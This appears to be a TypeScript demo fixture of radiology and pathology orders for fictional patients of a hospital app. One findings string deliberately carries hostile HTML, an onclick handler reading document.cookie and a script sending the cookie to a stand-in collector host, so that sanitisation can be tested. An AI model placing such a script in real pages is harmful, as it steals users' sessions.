import { DEMO_PATIENTS, DEMO_STAYS } from '../patients/index.js';
import { EARLIER_PROTOCOL } from './lab-results.cast.js';

// The radiology service's orders of the demo patients, each there for one case of the radiology
// results screen, on fixed days before the demo day (10 March 2025).

/** An id and a name as the service writes a department or a person. */
export interface Named {
  readonly id: number;
  readonly name: string;
}

/**
 * How a report document is kept: the Base64 of a PDF, the same behind a "data:" prefix, or the
 * Base64 of a page that is no PDF (what a misconfigured archive hands back).
 */
export type DocumentForm = 'pdf' | 'data-uri-pdf' | 'not-pdf';

/** Local wall-clock time, as the service writes it: "2025-03-08T10:15:00". */
type LocalDateTime = string;

export interface RadiologyOrder {
  readonly orderId: number;
  /** None for an order the service lists without its detail. */
  readonly orderDetailId: number | null;
  readonly kimlikNo: number;
  readonly protocolNo: number;
  /** The stay's admission; none for an earlier stay. */
  readonly visitId: number | null;
  readonly modality: string;
  readonly serviceName: string;
  readonly status: number;
  readonly department: Named | null;
  readonly referringDoctor: Named | null;
  readonly doctor: Named | null;
  readonly assignedReporter: Named | null;
  readonly approvedAt: LocalDateTime;
  readonly registeredAt: LocalDateTime;
  readonly radiologyWrittenAt: LocalDateTime | null;
  readonly radiologyApprovedAt: LocalDateTime | null;
  readonly pathologyWrittenAt: LocalDateTime | null;
  readonly pathologyApprovedAt: LocalDateTime | null;
  /** 1 for a pathology report document, 0 for a radiology one. */
  readonly reportType: number;
  /** The report text: HTML, or null when the report has no findings; undefined for no report at all. */
  readonly findings?: string | null;
  readonly radiologyDocument: DocumentForm | null;
  readonly pathologyDocument: DocumentForm | null;
}

export interface RadiologyCast {
  readonly radiologyOrders: readonly RadiologyOrder[];
}

const RADIOLOGY: Named = { id: 41, name: 'Radyoloji' };
const INTERVENTIONAL: Named = { id: 42, name: 'Girişimsel Radyoloji' };
const REQUESTING: Named = { id: 301, name: 'Uzm. Dr. Kerem Aksoy' };
const RADIOLOGIST: Named = { id: 310, name: 'Doç. Dr. Selim Tan' };
const REPORTER: Named = { id: 311, name: 'Uzm. Dr. Ece Yalın' };

const ISOLATED = DEMO_PATIENTS.isolated.kimlikNo;
const STAY = DEMO_STAYS.isolated;

/**
 * Findings as the report editor writes them: a table, bold text, and what must never reach the
 * page (a script, an inline handler and an image from another host).
 */
const CHEST_FINDINGS =
  '<p><b>Teknik:</b> Kontrastsız toraks BT, 1 mm kesitler.</p>' +
  '<table border="1"><thead><tr><th>Bulgu</th><th>Yer</th><th>Boyut</th></tr></thead>' +
  '<tbody><tr><td>Nodül</td><td>Sağ alt lob</td><td>8 mm</td></tr>' +
  '<tr><td>Lenf nodu</td><td>Sağ hiler</td><td>11 mm</td></tr></tbody></table>' +
  '<p onclick="alert(document.cookie)"><b>Sonuç:</b> Sağ alt lobda 8 mm nodül; 3 ay sonra kontrol önerilir.</p>' +
  '<script>fetch("https://collector.example.org/?c=" + document.cookie)</script>' +
  '<img src="https://cdn.example.org/pixel.png" alt="">';

const order = (
  fields: Partial<RadiologyOrder> &
    Pick<RadiologyOrder, 'orderId' | 'orderDetailId' | 'serviceName' | 'modality' | 'registeredAt'>,
): RadiologyOrder => ({
  kimlikNo: ISOLATED,
  protocolNo: STAY.yProtokolNo,
  visitId: STAY.onKayitId,
  status: 4,
  department: RADIOLOGY,
  referringDoctor: REQUESTING,
  doctor: RADIOLOGIST,
  assignedReporter: REPORTER,
  approvedAt: fields.registeredAt,
  radiologyWrittenAt: null,
  radiologyApprovedAt: null,
  pathologyWrittenAt: null,
  pathologyApprovedAt: null,
  reportType: 0,
  radiologyDocument: null,
  pathologyDocument: null,
  ...fields,
});

/** The orders by the case each is there for. */
export const DEMO_RADIOLOGY_ORDERS = {
  /** A radiology report whose findings hold a table and what the page must not run or load. */
  chestCt: order({
    orderId: 5101,
    orderDetailId: 880011,
    serviceName: 'Toraks BT (Kontrastsız)',
    modality: 'CT',
    registeredAt: '2025-03-08T10:15:00',
    radiologyWrittenAt: '2025-03-08T16:30:00',
    radiologyApprovedAt: '2025-03-09T08:05:12.347',
    findings: CHEST_FINDINGS,
    radiologyDocument: 'pdf',
  }),
  /** A pathology report (reportType 1), its document behind a "data:" prefix. */
  lungBiopsy: order({
    orderId: 5102,
    orderDetailId: 880012,
    serviceName: 'BT Eşliğinde Akciğer Biyopsisi',
    modality: 'CT',
    department: INTERVENTIONAL,
    registeredAt: '2025-03-09T09:00:00',
    radiologyWrittenAt: '2025-03-09T11:20:00',
    radiologyApprovedAt: '2025-03-09T12:00:00',
    pathologyWrittenAt: '2025-03-10T09:30:00',
    pathologyApprovedAt: '2025-03-10T10:45:00',
    reportType: 1,
    findings: '<p>Sağ alt lob nodülünden 18G tru-cut ile 3 parça örnek alındı. Komplikasyon gelişmedi.</p>',
    radiologyDocument: 'pdf',
    pathologyDocument: 'data-uri-pdf',
  }),
  /** Not reported yet: no approval date, no report, no document; no reporter or radiologist. */
  abdomenUs: order({
    orderId: 5103,
    orderDetailId: 880013,
    serviceName: 'Tüm Batın USG',
    modality: 'US',
    registeredAt: '2025-03-10T08:40:00',
    doctor: null,
    assignedReporter: null,
  }),
  /** Only the pathology report approved: the card shows its date; the report has no findings. */
  thyroidFna: order({
    orderId: 5104,
    orderDetailId: 880014,
    serviceName: 'USG Eşliğinde Tiroid İnce İğne Aspirasyonu',
    modality: 'US',
    department: INTERVENTIONAL,
    registeredAt: '2025-03-07T13:10:00',
    pathologyWrittenAt: '2025-03-09T15:00:00',
    pathologyApprovedAt: '2025-03-09T16:20:00',
    reportType: 1,
    findings: null,
    pathologyDocument: 'pdf',
  }),
  /** Its document is not a PDF: the app must not open it. */
  kneeMri: order({
    orderId: 5105,
    orderDetailId: 880015,
    serviceName: 'Sol Diz MR',
    modality: 'MR',
    registeredAt: '2025-03-06T15:30:00',
    radiologyWrittenAt: '2025-03-07T10:00:00',
    radiologyApprovedAt: '2025-03-07T10:40:00',
    findings: '<p>Medial menisküs arka boynuzda dejeneratif sinyal artışı.</p>',
    radiologyDocument: 'not-pdf',
  }),
  /** Listed without its detail id: nothing can be asked for it. */
  chestXray: order({
    orderId: 5106,
    orderDetailId: null,
    serviceName: 'Akciğer Grafisi (PA)',
    modality: 'DX',
    registeredAt: '2025-03-05T07:50:00',
    radiologyApprovedAt: '2025-03-05T09:15:00',
  }),
  /** Planned, not performed: its status keeps it off every list the app asks for. */
  brainMriPlanned: order({
    orderId: 5107,
    orderDetailId: 880017,
    serviceName: 'Kontrastlı Beyin MR',
    modality: 'MR',
    status: 2,
    registeredAt: '2025-03-10T11:00:00',
  }),
  /** Of an earlier stay: only "Tümünü göster" lists it. */
  earlierBrainCt: order({
    orderId: 4901,
    orderDetailId: 770001,
    serviceName: 'Beyin BT',
    modality: 'CT',
    protocolNo: EARLIER_PROTOCOL,
    visitId: null,
    registeredAt: '2024-11-18T22:05:00',
    radiologyWrittenAt: '2024-11-18T23:10:00',
    radiologyApprovedAt: '2024-11-19T08:30:00',
    findings: '<p>Akut intrakraniyal patoloji saptanmadı.</p>',
    radiologyDocument: 'pdf',
  }),
  /** The intensive-care patient's bedside film. */
  icuPortable: order({
    orderId: 5201,
    orderDetailId: 880021,
    kimlikNo: DEMO_PATIENTS.icu.kimlikNo,
    protocolNo: DEMO_STAYS.icu.yProtokolNo,
    visitId: DEMO_STAYS.icu.onKayitId,
    serviceName: 'Portable Akciğer Grafisi',
    modality: 'DX',
    registeredAt: '2025-03-10T06:00:00',
    radiologyWrittenAt: '2025-03-10T07:15:00',
    radiologyApprovedAt: '2025-03-10T07:30:00',
    findings: '<p>Santral venöz kateter ucu superior vena kavada.</p>',
    radiologyDocument: 'pdf',
  }),
} as const satisfies Record<string, RadiologyOrder>;

const CHILD = DEMO_PATIENTS.child.kimlikNo;
const CHILD_STAY = DEMO_STAYS.child;
/** The child's emergency visit a few days before his stay. */
export const CHILD_EARLIER_PROTOCOL = 849907;

/**
 * The orders of the child whose consultation the internal-medicine physician is asked for; the
 * consultation names them by the stay's protocol.
 */
export const DEMO_CONSULTATION_RADIOLOGY_ORDERS = {
  /** Reported and approved: its card opens the report text. */
  chestXray: order({
    orderId: 5301,
    orderDetailId: 880031,
    kimlikNo: CHILD,
    protocolNo: CHILD_STAY.protokolNo,
    visitId: CHILD_STAY.onKayitId,
    serviceName: 'Akciğer Grafisi (PA/Lateral)',
    modality: 'DX',
    registeredAt: '2025-03-08T11:20:00',
    radiologyWrittenAt: '2025-03-08T14:00:00',
    radiologyApprovedAt: '2025-03-08T14:30:00',
    findings: '<p><b>Sonuç:</b> Sağ alt zonda peribronşiyal kalınlaşma; konsolidasyon izlenmedi.</p>',
    radiologyDocument: 'pdf',
  }),
  /** Performed, not reported yet. */
  sinusCt: order({
    orderId: 5302,
    orderDetailId: 880032,
    kimlikNo: CHILD,
    protocolNo: CHILD_STAY.protokolNo,
    visitId: CHILD_STAY.onKayitId,
    serviceName: 'Paranazal Sinüs BT',
    modality: 'CT',
    registeredAt: '2025-03-09T10:05:00',
    doctor: null,
    assignedReporter: null,
  }),
  /** Of the emergency visit before the stay: only "Tümünü göster" lists it. */
  wristXray: order({
    orderId: 5303,
    orderDetailId: 880033,
    kimlikNo: CHILD,
    protocolNo: CHILD_EARLIER_PROTOCOL,
    visitId: null,
    serviceName: 'Sol El Bilek Grafisi',
    modality: 'DX',
    registeredAt: '2025-03-05T19:40:00',
    radiologyWrittenAt: '2025-03-05T21:00:00',
    radiologyApprovedAt: '2025-03-05T21:15:00',
    findings: '<p>Kırık izlenmedi.</p>',
    radiologyDocument: 'pdf',
  }),
} as const satisfies Record<string, RadiologyOrder>;

export const RADIOLOGY_CAST: RadiologyCast = {
  radiologyOrders: [...Object.values(DEMO_RADIOLOGY_ORDERS), ...Object.values(DEMO_CONSULTATION_RADIOLOGY_ORDERS)],
};
